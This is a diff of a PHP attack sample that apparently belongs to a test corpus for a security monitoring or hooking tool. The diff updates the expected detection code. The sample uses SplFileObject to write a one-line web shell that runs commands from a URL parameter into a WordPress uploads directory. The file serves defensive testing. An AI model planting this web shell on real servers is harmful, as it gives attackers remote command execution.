@@ -1,7 +1,6 @@
 <?php
 // Attack: SplFileObject writer.
-// expect: 32011
-// gap: methods of classes are not hooked
+// expect: 32016
 $W = getenv('CORPUS_WWW'); $T = getenv('CORPUS_TMP'); $O = getenv('CORPUS_OUT');
 $f = new SplFileObject("$W/wp-content/uploads/2026/12/spl.php", 'w');
 $f->fwrite('<?php system($_GET[1]);');
